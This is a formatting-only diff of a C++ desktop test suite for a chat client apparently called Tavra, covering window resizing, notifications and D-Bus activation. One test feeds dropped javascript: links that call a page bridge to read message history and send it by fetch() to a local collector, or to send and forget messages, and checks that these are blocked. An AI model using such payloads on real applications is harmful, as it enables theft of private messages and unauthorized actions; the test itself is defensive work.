@@ -50,9 +50,9 @@ bool accessibility_registry_answers() {
         nullptr, nullptr, nullptr);
     g_variant_unref(address);
     if (!bus) return false;
-    GVariant* children = g_dbus_connection_call_sync(
-        bus, "org.a11y.atspi.Registry", "/org/a11y/atspi/accessible/root", "org.a11y.atspi.Accessible",
-        "GetChildren", nullptr, nullptr, G_DBUS_CALL_FLAGS_NONE, milliseconds(kPatience), nullptr, nullptr);
+    GVariant* children = g_dbus_connection_call_sync(bus, "org.a11y.atspi.Registry", "/org/a11y/atspi/accessible/root",
+                                                     "org.a11y.atspi.Accessible", "GetChildren", nullptr, nullptr,
+                                                     G_DBUS_CALL_FLAGS_NONE, milliseconds(kPatience), nullptr, nullptr);
     g_object_unref(bus);
     if (!children) return false;
     g_variant_unref(children);
@@ -273,8 +273,8 @@ class CoveringWindow {
 public:
     CoveringWindow(XDisplay& display, const XWindow& covered) : display_(display.get()) {
         window_ = XCreateSimpleWindow(display_, DefaultRootWindow(display_), covered.x, covered.y,
-                                      static_cast<unsigned>(covered.width), static_cast<unsigned>(covered.height), 0,
-                                      0, 0x336699);
+                                      static_cast<unsigned>(covered.width), static_cast<unsigned>(covered.height), 0, 0,
+                                      0x336699);
         XSizeHints hints{};
         hints.flags = USPosition | USSize;
         hints.x = covered.x;
@@ -353,9 +353,9 @@ private:
 bool call_application(const char* method, GVariant* parameters) {
     GDBusConnection* bus = g_bus_get_sync(G_BUS_TYPE_SESSION, nullptr, nullptr);
     if (!bus) return false;
-    GVariant* reply = g_dbus_connection_call_sync(bus, "com.quorvane.vorn.v2", "/com/quorvane/vorn/v2",
-                                                  "org.freedesktop.Application", method, parameters, nullptr,
-                                                  G_DBUS_CALL_FLAGS_NONE, 5000, nullptr, nullptr);
+    GVariant* reply =
+        g_dbus_connection_call_sync(bus, "com.quorvane.vorn.v2", "/com/quorvane/vorn/v2", "org.freedesktop.Application",
+                                    method, parameters, nullptr, G_DBUS_CALL_FLAGS_NONE, 5000, nullptr, nullptr);
     g_object_unref(bus);
     if (!reply) return false;
     g_variant_unref(reply);
@@ -689,7 +689,8 @@ TEST_F(MainTitleBar, DraggingTheCornerResizesTheWindowDownToItsSmallestSize) {
     ASSERT_TRUE(eventually([&] {
         main_ = display_.program_windows().at("main");
         return main_.x == 600 && main_.y == 100;
-    })) << "main window at " << main_.x << "," << main_.y;
+    })) << "main window at "
+        << main_.x << "," << main_.y;
     XWindow now;
     const auto resized = [&] {
         now = display_.program_windows().at("main");
@@ -716,7 +717,8 @@ TEST_F(MainTitleBar, DraggingTheCornerResizesTheWindowDownToItsSmallestSize) {
     EXPECT_TRUE(eventually([&] {
         now = display_.program_windows().at("main");
         return now.width == 360 && now.height == 520;
-    })) << "main window " << now.width << "x" << now.height;
+    })) << "main window "
+        << now.width << "x" << now.height;
     quit_through_tray();
 }
 
@@ -812,9 +814,8 @@ TEST_F(DesktopSession, ALinkBringsTheMinimisedMainWindowForwardBeforeItsNotifica
     Program with_link;
     ASSERT_NO_FATAL_FAILURE(with_link.start(TAVRA_SIMULATED_PROGRAM_PATH, {link}));
     EXPECT_EQ(with_link.exit_status(), 0);
-    ASSERT_TRUE(eventually([&] {
-        return activation_requested(watch.get(), main.id) || !notifications.seen().empty();
-    }));
+    ASSERT_TRUE(
+        eventually([&] { return activation_requested(watch.get(), main.id) || !notifications.seen().empty(); }));
     window_manager.resume();
     ASSERT_TRUE(eventually([&] { return !notifications.seen().empty(); }));
     EXPECT_EQ(notifications.seen().front(), "Tavra Bot conectado | shown | on top | focused");
@@ -1025,7 +1026,8 @@ TEST_F(DesktopSession, DroppedScriptLinksReachNeitherTheBridgeNorTheNetwork) {
     const std::string collect = "http://127.0.0.1:" + std::to_string(listener.port()) + "/";
     const std::vector<std::string> drops{
         "javascript:void(Promise.resolve(__tavraShell.invoke('read_quorvane_history',{})).catch(String)"
-        ".then(function(h){fetch('" + collect + "?h='+encodeURIComponent(JSON.stringify(h)))}))",
+        ".then(function(h){fetch('" +
+            collect + "?h='+encodeURIComponent(JSON.stringify(h)))}))",
         "javascript:void(__tavraShell.invoke('send_quorvane_message',{content:'sent%20by%20a%20drop'}))",
         "javascript:void(__tavraShell.invoke('forget_quorvane_connection',{}))",
     };
@@ -1035,8 +1037,8 @@ TEST_F(DesktopSession, DroppedScriptLinksReachNeitherTheBridgeNorTheNetwork) {
             SCOPED_TRACE(std::string(label) + ": " + uri);
             const XWindow window = display_.program_windows().at(label);
             // Inside the page, away from the border and from the composer at the main page's foot.
-            const DropAnswer answer = source.drop(window.id, window.x + window.width / 2,
-                                                  window.y + window.height / 3, uri + "\r\n", kPatience);
+            const DropAnswer answer = source.drop(window.id, window.x + window.width / 2, window.y + window.height / 3,
+                                                  uri + "\r\n", kPatience);
             // The window took part in the exchange: had it let the page have the drop, it would
             // have run.
             EXPECT_TRUE(answer.status);
